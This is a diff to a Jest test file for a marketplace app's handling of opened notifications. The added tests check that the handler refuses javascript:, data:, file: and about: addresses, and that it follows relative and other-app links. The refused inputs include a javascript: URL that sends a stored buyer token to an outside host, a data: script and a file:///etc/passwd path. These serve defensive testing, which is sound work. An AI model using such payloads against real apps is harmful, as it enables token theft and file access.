@@ -6,7 +6,14 @@ jest.mock('../platform/log', () => ({ debugLog: jest.fn() }));
 
 describe('opened notifications', () => {
   const open = (extras: unknown, os: string, isLoggedIn = true) => {
-    const deps = { os, isLoggedIn: () => isLoggedIn, toast: jest.fn(), openPage: jest.fn() };
+    const deps = {
+      os,
+      isLoggedIn: () => isLoggedIn,
+      toast: jest.fn(),
+      openPage: jest.fn(),
+      openSystem: jest.fn(async () => {}),
+      base: 'https://market.test',
+    };
     handleOpenedNotification(extras as never, deps);
     return deps;
   };
@@ -32,6 +39,38 @@ describe('opened notifications', () => {
     const deps = open(extras, os);
     expect(deps.openPage).not.toHaveBeenCalled();
     expect(deps.toast).not.toHaveBeenCalled();
+  });
+
+  it.each([
+    ['a script', 'javascript:fetch("http://other.test/"+localStorage.buyerjwt)'],
+    ['a script in odd case behind blanks', ' \tJavaScript:alert(1)'],
+    ['local data', 'data:text/html,<script>alert(1)</script>'],
+    ['a local file', 'file:///etc/passwd'],
+    ['a blank page', 'about:blank'],
+  ])('refuses %s: nothing opens, nothing asks to sign in, the log has the kind only', (_name, url) => {
+    for (const signedIn of [true, false]) {
+      jest.mocked(debugLog).mockClear();
+      const deps = open({ type: 'Order', url }, 'ios', signedIn);
+      expect(deps.openPage).not.toHaveBeenCalled();
+      expect(deps.openSystem).not.toHaveBeenCalled();
+      expect(deps.toast).not.toHaveBeenCalled();
+      expect(jest.mocked(debugLog).mock.calls).toEqual([
+        ['opened notification: address refused (local scheme)'],
+      ]);
+    }
+  });
+
+  it.each([
+    [
+      'a relative address, read against the marketplace',
+      '/m/orders/1',
+      'openPage',
+      'https://market.test/m/orders/1',
+    ],
+    ['another app', 'alipays://platformapi/startapp', 'openSystem', 'alipays://platformapi/startapp'],
+  ])('follows %s', (_name, url, road, expected) => {
+    const deps = open({ type: 'Order', url }, 'ios');
+    expect(deps[road as 'openPage' | 'openSystem']).toHaveBeenCalledWith(expected);
   });
 
   it('logs broken text by the kind of its failure, never the payload it quotes', () => {
